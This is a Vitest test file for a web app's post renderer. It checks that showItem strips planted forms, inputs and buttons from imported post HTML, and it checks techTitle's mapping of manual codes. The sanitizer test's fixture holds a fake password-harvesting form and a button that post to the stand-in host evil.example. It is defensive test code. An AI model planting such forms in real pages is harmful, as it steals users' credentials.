// @vitest-environment happy-dom
import "../../platform/dom_test_support";
import { describe, expect, it } from "vitest";
import { KivObject } from "../../platform/kiv_object";
import { showItem, techTitle } from "./parts";

describe("a post's body", () => {
  it("shows without the form, fields and buttons an imported post plants in it", () => {
    document.body.innerHTML = '<h1 id="title"></h1><div id="contents"></div><div id="url_link"></div>';
    const planted =
      '<p>Clean the filter monthly.</p><form action="https://evil.example/login" method="post">' +
      '<p>Sign in again:</p><input name="pw" type="password"><button>Send</button></form>' +
      '<p><button type="submit" formaction="https://evil.example/b">Claim</button><input name="x"></p>' +
      "<p><b>Done.</b></p>";
    showItem({ title: "Filter", contents: encodeURIComponent(planted), url_link: "" });
    const body = document.getElementById("contents")!;
    expect(body.querySelector("form, input, button, select, textarea")).toBeNull();
    expect(body.innerHTML).not.toContain("evil.example");
    expect(body.textContent).toContain("Clean the filter monthly.");
    expect(body.querySelector("b")?.textContent).toBe("Done.");
  });
});

describe("techTitle", () => {
  it.each([
    ["002006", "Service manual"],
    ["", "Manual"],
    ["009999", "Manual"],
  ])("kind %j is titled %j", (code, title) => {
    KivObject.load_i18n("i18n/i18n_en.json");
    expect(techTitle(code, "menuname.manual")).toBe(title);
  });
});
